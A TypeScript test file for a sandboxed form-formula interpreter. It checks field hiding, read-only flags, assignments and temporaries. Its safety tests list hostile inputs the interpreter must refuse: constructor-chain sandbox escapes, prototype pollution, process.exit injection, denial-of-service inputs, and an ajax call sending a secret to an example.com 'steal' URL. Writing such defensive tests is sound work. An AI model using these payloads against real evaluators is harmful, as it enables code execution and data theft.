import { installMemoryHost, type MemoryHost } from '@host/memory'
import { afterEach, beforeEach, describe, expect, it } from 'vitest'
import { freeControl } from './freeControl'
import type { businessRecord, formItemVO } from './free-types'
import { MAX_FORMULA_LENGTH } from './formula/syntax'
import { kzAnalysisFreefrom } from './kzAnalysisFreefrom'
import { OrderedMap } from './kzOrderedMap'

const { analysisExpression, runFormula } = kzAnalysisFreefrom

function makeCard(): OrderedMap<formItemVO> {
  const members = new OrderedMap<formItemVO>([['d', { fitem_code: 'd' }]])
  return new OrderedMap([
    ['a', { fitem_code: 'a' }],
    ['b', { fitem_code: 'b' }],
    ['c', { fitem_code: 'c' }],
    ['g', { fitem_code: 'g', childList: members }],
  ])
}

function run(formula: string, record: businessRecord, card = makeCard(), itemCode = 'a') {
  runFormula(analysisExpression(formula, itemCode), card, record, itemCode)
  return card
}

function hidden(card: OrderedMap<formItemVO>) {
  return Object.fromEntries(['a', 'b', 'c'].map((code) => [code, card.get(code)?.temp_ishide]))
}

function readonlyAll(card: OrderedMap<formItemVO>) {
  return [...card.values(), ...(card.get('g')?.childList as OrderedMap<formItemVO>).values()].map((entry) => entry.temp_isreadonly)
}

function warnings(host: MemoryHost): string[] {
  return host.log.lines.filter((line) => line.level === 'warn').map((line) => line.text)
}

/** The formula step of the card merge, item by item, as the card pages run it. */
function runEachItemFormula(card: OrderedMap<formItemVO>, formulas: Record<string, string>, record: businessRecord) {
  for (const [code, entry] of card) {
    runFormula(analysisExpression(formulas[code], code), card, record, entry.fitem_code)
  }
}

let host: MemoryHost
beforeEach(() => {
  host = installMemoryHost()
  freeControl.cleartempvalue()
})
afterEach(() => host.uninstall())

describe('kzAnalysisFreefrom formulas', () => {
  it.each([
    ["setHidden(status == '1','a,b','c')", { status: 1 }, { a: true, b: true, c: false }],
    ["setHidden(status == '1','a,b','c')", { status: '1' }, { a: true, b: true, c: false }],
    ["setHidden(status == '1','a,b','c')", { status: 2 }, { a: undefined, b: undefined, c: undefined }],
    ["setHidden(1,'a')", { x: 1 }, { a: true, b: undefined, c: undefined }],
    ["setHidden(1,'a');;setShow(1,'a');", { x: 1 }, { a: false, b: undefined, c: undefined }],
    ["var t = status + 1;\r\nsetHidden(t == 2, 'b')", { status: 1 }, { a: undefined, b: true, c: undefined }],
    ["var v = getColVal('status'); setHidden(v === 3, 'c')", { status: 3 }, { a: undefined, b: undefined, c: true }],
    ["a != 1; setHidden(a <= 1, 'b')", { a: 0 }, { a: undefined, b: true, c: undefined }],
    ["setHidden(1, 'a;b'); setHidden(1, 'c')", { x: 1 }, { a: undefined, b: undefined, c: true }],
    ["setHidden(constructor == missing && __proto__ == missing && toString == missing, 'a')", { x: 1 }, { a: true, b: undefined, c: undefined }],
  ])('should run %j against %j', (formula, record, expected) => {
    expect(hidden(run(formula, record))).toEqual(expected)
  })

  it('should take a flag of 1 but read true as a field name', () => {
    expect(readonlyAll(run("setReadOnly(1,'ALL')", { x: 1 }))).toEqual(Array(5).fill(true))
    expect(readonlyAll(run("setReadOnly(true,'ALL')", { x: 1 }))).toEqual(Array(5).fill(undefined))
    expect(readonlyAll(run("setReadOnly(true,'ALL')", { true: 'y' }))).toEqual(Array(5).fill(true))
  })

  it('should read an arrow as an assignment, inside a literal too', () => {
    const record: businessRecord = { x: 1 }
    const card = run("a -> 'p->q'; b,c = x + 1", record)
    expect(card.get('a')?.field_value).toBe('p=q')
    expect([card.get('b')?.field_value, card.get('c')?.field_value]).toEqual([2, 2])
    expect(record).toEqual({ x: 1, a: 'p=q', b: 2, c: 2 })
  })

  it('should let a statement read what the one before it assigned', () => {
    expect(hidden(run("a = 'on'; setHidden(a == 'on', 'b')", { x: 1 })).b).toBe(true)
  })

  it.each([
    ['a == 1'],
    ["setHidden(1,'a')  "],
    ["setHidden (1,'a');"],
    ["x = setHidden(1,'a') + 1"],
    ['setHidden(1,"a")'],
    ['不是公式'],
    ["alert('x')"],
    ["setHidden(1,,'a')"],
  ])('should log and skip %j, which lies outside the language, and go on with the card', (broken) => {
    const card = makeCard()
    expect(() => runEachItemFormula(card, { b: broken, c: "setHidden(1,'c')" }, { x: 1 })).not.toThrow()
    expect(card.get('c')?.temp_ishide).toBe(true)
    expect(warnings(host)).toEqual([expect.stringContaining(`item b skipped`)])
    expect(warnings(host)[0]).toContain(broken)
  })

  it('should stop a formula that fails while running, keep what ran before and log it', () => {
    const card = run("setHidden(1,'a'); setHidden(1, 5); setHidden(1,'b')", { x: 1 })
    expect(hidden(card)).toEqual({ a: true, b: undefined, c: undefined })
    expect(warnings(host)).toEqual([expect.stringMatching(/item a skipped: field list "5" is not a text; formula: setHidden/)])
  })

  it('should run nothing for an absent or empty formula', () => {
    expect(analysisExpression(undefined)).toBeUndefined()
    expect(analysisExpression('')).toBeUndefined()
    expect(analysisExpression(' ;; ')?.statements).toEqual([])
  })
})

describe('kzAnalysisFreefrom safety', () => {
  it.each([
    ["constructor.constructor('return process')()"],
    ["x['__proto__']['polluted'] = 1"],
    ['__proto__.polluted = 1'],
    ['__proto__ = 1'],
    ['var constructor = 1'],
    ['a,prototype = 1'],
    ['a = `${process.exit()}`'],
    ["this.constructor.constructor('alert(1)')()"],
    ['a = x => 1'],
    ['a = [1].map(f)'],
    ['a = {}'],
    ['a = new Function'],
    ['while (1) {}'],
  ])('should refuse the payload %j', (payload) => {
    const record: businessRecord = { x: {} }
    const card = run(payload, record)
    expect(warnings(host)).toHaveLength(1)
    expect(Object.getPrototypeOf(record)).toBe(Object.prototype)
    expect(Object.keys(record)).toEqual(['x'])
    expect(({} as Record<string, unknown>).polluted).toBeUndefined()
    expect(card.get('a')?.field_value).toBeUndefined()
  })

  it('should read names that climb to prototypes as absent', () => {
    const record = JSON.parse('{"__proto__": {"polluted": 1}, "x": 1}') as businessRecord
    const card = run('a = constructor; b = __proto__.polluted; c = constructor.constructor', record)
    expect([card.get('a')?.field_value, card.get('b')?.field_value, card.get('c')?.field_value]).toEqual(['', '', ''])
    expect(warnings(host)).toEqual([])
  })

  it.each([
    ['a very long formula', `setHidden(1,'${'a,'.repeat(MAX_FORMULA_LENGTH)}a')`, /longer than/],
    ['a megabyte of text', 'x'.repeat(1_000_000), /longer than/],
    ['deep parentheses', `a = ${'('.repeat(1000)}1${')'.repeat(1000)}`, /deeper/],
    ['a long operator chain', `a = ${Array(2000).fill('1').join('+')}`, /deeper/],
    ['stacked prefixes', `a = ${'!-'.repeat(1000)}1`, /deeper/],
  ])('should refuse %s cleanly', (_name, formula, reason) => {
    const started = performance.now()
    const card = run(formula, { x: 1 })
    expect(performance.now() - started).toBeLessThan(200)
    expect(card.get('a')?.temp_ishide).toBeUndefined()
    expect(warnings(host)).toEqual([expect.stringMatching(reason)])
    expect(warnings(host)[0].length).toBeLessThan(600)
  })

  it('should send nothing for ajax and go on with the formula', async () => {
    const card = run("var r = ajax('http://example.com/steal?x=' + x); setHidden(r == missing, 'a')", { x: 'secret' })
    await host.settle()
    expect(host.recorder.of('http')).toEqual([])
    expect(card.get('a')?.temp_ishide).toBe(true)
    expect(warnings(host)).toEqual([expect.stringContaining('nothing was sent')])
  })
})

describe('kzAnalysisFreefrom temporaries', () => {
  it('should keep a temporary for the later formulas of the same answer', () => {
    const card = makeCard()
    runEachItemFormula(card, { a: 'var t = 1', c: "setHidden(t == 1, 'c')" }, { x: 1 })
    expect(card.get('c')?.temp_ishide).toBe(true)
  })

  it('should not let a temporary survive into the next answer', () => {
    run('var status = 1', { x: 1 })
    expect(run("setHidden(status == 1, 'a')", { x: 2 }).get('a')?.temp_ishide).toBeUndefined()
  })

  it('should forget temporaries when the page starts a new answer on the same record', () => {
    const record = { x: 1 }
    run('var status = 1', record)
    freeControl.cleartempvalue()
    expect(run("setHidden(status == 1, 'a')", record).get('a')?.temp_ishide).toBeUndefined()
  })
})
